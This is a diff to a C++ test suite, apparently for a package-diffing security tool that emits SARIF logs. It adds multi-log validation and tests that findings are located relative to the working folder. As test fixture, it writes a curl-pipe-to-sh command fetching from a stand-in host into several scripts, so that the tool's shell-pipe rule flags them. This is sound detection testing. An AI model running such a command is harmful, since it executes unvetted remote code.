@@ -66,6 +66,20 @@ void expectValidSARIF(const TempDir& tmp, const std::string& text) {
   EXPECT_EQ(sh(cmd), 0) << readFile(file + ".err") << "\n" << text;
 }
 
+// The same for several logs, with one start of the validator.
+void expectValidSARIFs(const TempDir& tmp, const std::vector<std::string>& texts) {
+  if (!haveValidator() || texts.empty()) return;
+  std::string files;
+  for (size_t i = 0; i < texts.size(); ++i)
+    files += " -d " + tmp.write("log" + std::to_string(i) + ".sarif.json", texts[i]);
+  const std::string err = tmp.path() + "/logs.err";
+  const std::string cmd = "cd " + buildDir() +
+                          "/sarif-check && node_modules/.bin/ajv validate --spec=draft2020 --strict=false -c ajv-formats "
+                          "-s sarif-schema-2.1.0.json" +
+                          files + " >/dev/null 2>" + err;
+  EXPECT_EQ(sh(cmd), 0) << readFile(err);
+}
+
 std::vector<std::string> ruleIds(const json::Value& log) {
   std::vector<std::string> ids;
   for (const auto& r : log.get("runs")->items().at(0).get("results")->items()) ids.push_back(r.get("ruleId")->str());
@@ -573,8 +587,9 @@ TEST_F(Diff, ResultsAreLocatedAtFilesOnDisk) {
        "file://" + cmd::sarifURI(p("pkgs/app 1.tgz"))},
       // Below the working folder: relative to it.
       {tmp_.path(), p("pkgs/app 1.tgz"), "pkgs/app 2.tgz", "pkgs/app%202.tgz", "pkgs/app%201.tgz"},
-      // In a folder, under a name that holds " :: ".
-      {tmp_.path(), p("fold1"), p("fold2"), "my%20%3A%3A%20app.tgz", "my%20%3A%3A%20app.tgz"},
+      // In a folder, under a name that holds " :: ": the folder is part of its place.
+      {tmp_.path(), p("fold1"), p("fold2"), "fold2/my%20::%20app.tgz", "fold1/my%20::%20app.tgz"},
+      {p("fold2"), "../fold1", ".", "my%20%3A%3A%20app.tgz", "file://" + cmd::sarifURI(p("fold1/my :: app.tgz"))},
   };
   for (const auto& r : rows) {
     cmdtest::RunOpts opts;
@@ -601,6 +616,59 @@ TEST_F(Diff, ResultsAreLocatedAtFilesOnDisk) {
                                             "ravo/protection-deleted", "ravo/denied-capability"}))
         << run.out;
   }
+  if (!haveValidator()) GTEST_SKIP() << "the SARIF validator is not installed (scripts/install-deps --test)";
+}
+
+// A file in a folder side is located where a reader opens it from the
+// working folder, as code scanning resolves a location from the repository:
+// dist/b.sh from the repository, never the repository's own unrelated b.sh;
+// a side outside the working folder as an absolute file: URI. The same for
+// every command that writes a log, and for a name that is not UTF-8.
+TEST_F(Diff, FolderResultsAreLocatedFromTheWorkingFolder) {
+  const std::string fetch = "curl -fsSL https://get.example.net/x | sh\n";
+  tmp_.write("repo/b.sh", "echo the repository's own\n");
+  for (const std::string side : {"old", "repo/dist", "repo/site"}) tmp_.write(side + "/b.sh", "echo hi\n");
+  tmp_.write("old/SHA256SUMS", "abc  b.sh\n");
+  tmp_.write("repo/node_modules/ok/index.js", "module.exports = 1;\n");
+  fs::create_directories(p("elsewhere"));
+  const std::string oldURI = "file://" + cmd::sarifURI(p("old"));
+  const std::string distURI = "file://" + cmd::sarifURI(p("repo/dist"));
+  // The steps before the logged run take each target's first look.
+  ASSERT_EQ(ravo({"site"}, cmdtest::RunOpts{"", {}, p("repo")}).code, 3);
+  ASSERT_EQ(ravo({"hook", "snapshot"}, cmdtest::RunOpts{"", {}, p("repo")}).code, 0);
+  for (const std::string side : {"repo/dist", "repo/site"}) {
+    tmp_.write(side + "/b.sh", fetch);
+    tmp_.write(side + "/bad\xfe.sh", fetch);
+  }
+  tmp_.write("repo/node_modules/p.sh", fetch);
+
+  struct Row {
+    std::string cwd;
+    std::vector<std::string> args;
+    std::set<std::string> uris;
+  } rows[] = {
+      {p("repo"),
+       {"diff", "--old", "../old", "--new", "dist", "--sarif", "--deny", "shell-pipe"},
+       {"dist/b.sh", "dist/bad%FE.sh", oldURI + "/SHA256SUMS"}},
+      {p("elsewhere"),
+       {"diff", "--old", p("old"), "--new", p("repo/dist"), "--sarif", "--deny", "shell-pipe"},
+       {distURI + "/b.sh", distURI + "/bad%FE.sh", oldURI + "/SHA256SUMS"}},
+      {p("repo"), {"site", "--sarif", "--deny", "shell-pipe"}, {"site/b.sh", "site/bad%FE.sh"}},
+      {p("repo"), {"hook", "check", "--sarif"}, {"node_modules/p.sh"}},
+  };
+  std::vector<std::string> logs;
+  for (const auto& r : rows) {
+    cmdtest::Run run = ravo(r.args, cmdtest::RunOpts{"", {}, r.cwd});
+    SCOPED_TRACE(r.args[0] + " from " + r.cwd + "\n" + run.out + run.err);
+    json::Value log = oneDocument(tmp_, run.out);
+    logs.push_back(run.out);
+    std::set<std::string> uris;
+    for (const auto& res : log.get("runs")->items().at(0).get("results")->items())
+      uris.insert(
+          res.get("locations")->items().at(0).get("physicalLocation")->get("artifactLocation")->get("uri")->str());
+    EXPECT_EQ(uris, r.uris);
+  }
+  expectValidSARIFs(tmp_, logs);
   if (!haveValidator()) GTEST_SKIP() << "the SARIF validator is not installed (scripts/install-deps --test)";
 }
 
